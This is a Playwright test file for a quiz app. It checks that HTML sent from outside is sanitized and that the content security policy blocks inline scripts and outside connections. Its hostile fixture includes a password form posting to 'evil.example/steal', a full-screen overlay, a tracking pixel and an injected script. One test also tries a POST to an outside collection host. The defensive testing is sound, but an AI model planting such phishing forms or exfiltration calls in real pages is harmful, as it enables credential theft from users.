/*
 * Checks that outside HTML reaches the user as plain content and that the content security policy
 * holds around it. Before each test a listener is planted that gathers policy violations in the
 * page, and policyViolations reads them back. One test feeds a hostile page through the real menu
 * path, one provokes the policy on purpose, and one expects the app's own pages to leave the list
 * empty.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './support/fixtures';
import { es, openMenuFromHome, startOnHome } from './menuHelpers';
import { expectAccessible } from './support/accessibility';

// What a hostile or broken backend could send as an information page.
const hostilePage =
  '<h2>Sobre Rumbora</h2><p>Texto de la página.</p>' +
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p">' +
  '<button>Entrar</button></form>' +
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">Toca</div>' +
  '<img src="https://tracker.example/pixel.gif?u=1" alt="">' +
  '<img src="assets/images/app_icon.svg" alt="Rumbora">' +
  '<script>window.__injected = 1</script><p onclick="window.__injected = 2">Pulsa</p>';

/**
 * The list belongs to the current document: the init script starts a new one on each navigation.
 * After startOnHome, which reloads, it therefore covers the second load and what follows.
 */
function policyViolations(page: Page) {
  return page.evaluate(() => (window as { __violations?: string[] }).__violations ?? []);
}

test.beforeEach(async ({ page }) => {
  // An init script runs before the page's own scripts, so violations during loading are heard as
  // well.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as { __violations?: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
});

test('an information page shows the content of outside HTML only, and the app stays usable', async ({
  page,
}) => {
  const outside: string[] = [];
  page.on('request', (request) => {
    if (/evil\.example|tracker\.example/.test(request.url())) outside.push(request.url());
  });
  // Set before the app starts, so that no settings request can reach the backend first.
  await page.route('**/get_settings', (route) =>
    route.fulfill({
      contentType: 'application/json; charset=utf-8',
      body: JSON.stringify({ error: false, message: '', data: hostilePage }),
    }),
  );
  await startOnHome(page);
  const menu = await openMenuFromHome(page);
  await menu.getByRole('button', { name: es.aboutQuizApp, exact: true }).click();
  await expect(page.getByRole('button', { name: es.aboutUs, exact: true })).toBeVisible();
  await expectAccessible(page, 'about the app');
  await page.getByRole('button', { name: es.aboutUs, exact: true }).click();
  const info = page.locator('[data-route="/appSettings"]');
  await expect(info.getByText('Texto de la página.')).toBeVisible();
  await expectAccessible(page, 'information page');

  // These zero counts would also pass on an empty page; the wait for the paragraph's text above is
  // what gives them meaning.
  await expect(info.locator('form, input, button:has-text("Entrar"), script')).toHaveCount(0);
  await expect(info.locator('[style*="fixed"]')).toHaveCount(0);
  // Two images were sent. The remote one is dropped and the app's own icon stays.
  await expect(info.locator('img')).toHaveCount(1);
  await expect(info.getByRole('img', { name: 'Rumbora' })).toBeVisible();
  // The script would set 1 and this tap's handler 2, so undefined rules out both.
  await info.getByText('Pulsa').click();
  expect(await page.evaluate(() => (window as { __injected?: number }).__injected)).toBeUndefined();
  expect(outside).toEqual([]);

  // Nothing covers the app: its back button still takes the tap.
  await info.getByRole('button').first().click();
  await expect(page.locator('[data-route="/appSettings"]')).toHaveCount(0);
  await expect(page.getByRole('button', { name: es.aboutUs, exact: true })).toBeVisible();
});

test('the built app sends a policy that refuses inline scripts and outside connections', async ({ page }) => {
  const response = await page.goto('./');
  const header = response?.headers()['content-security-policy'] ?? '';
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The policy arrives twice, as header and as meta tag, and a browser enforces both. Keep them
  // identical when changing either.
  expect(meta).toBe(header);
  expect(header).toContain("script-src 'self'");
  // [^;]* cannot leave the script-src directive, so an 'unsafe-inline' under style-src, for
  // example, does not fail the test.
  expect(header).not.toMatch(/script-src[^;]*'unsafe-inline'/);
  expect(header).toContain(
    `connect-src 'self' ${new URL(process.env.VITE_BACKEND_URL ?? 'http://127.0.0.1').origin}`,
  );

  await expect(page.locator('[data-route="splash"]')).toBeAttached();
  // An inline script that is allowed runs as soon as it is appended, so its mark can be read
  // without waiting.
  const blocked = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__inline = 1';
    document.head.append(script);
    let fetched = true;
    try {
      await fetch('https://outside.example/collect', { method: 'POST', body: 'x' });
    } catch {
      fetched = false;
    }
    return { inline: (window as { __inline?: number }).__inline, fetched };
  });
  expect(blocked).toEqual({ inline: undefined, fetched: false });
  // A fetch also rejects when the host is merely unreachable; the connect-src entry proves that
  // the policy stopped it. Polled because the violation events arrive asynchronously. The patterns
  // match the start of an entry, so script-src-elem counts as well.
  await expect
    .poll(() => policyViolations(page))
    .toEqual(
      expect.arrayContaining([expect.stringMatching(/^script-src/), expect.stringMatching(/^connect-src/)]),
    );
});

test('the app itself breaks no rule of its policy on its first pages', async ({ page }) => {
  await startOnHome(page);
  await page.getByRole('button', { name: es.homeSettingsLbl }).click();
  await expect(page.locator('[data-route="/settings"]')).toBeVisible();
  expect(await policyViolations(page)).toEqual([]);
});
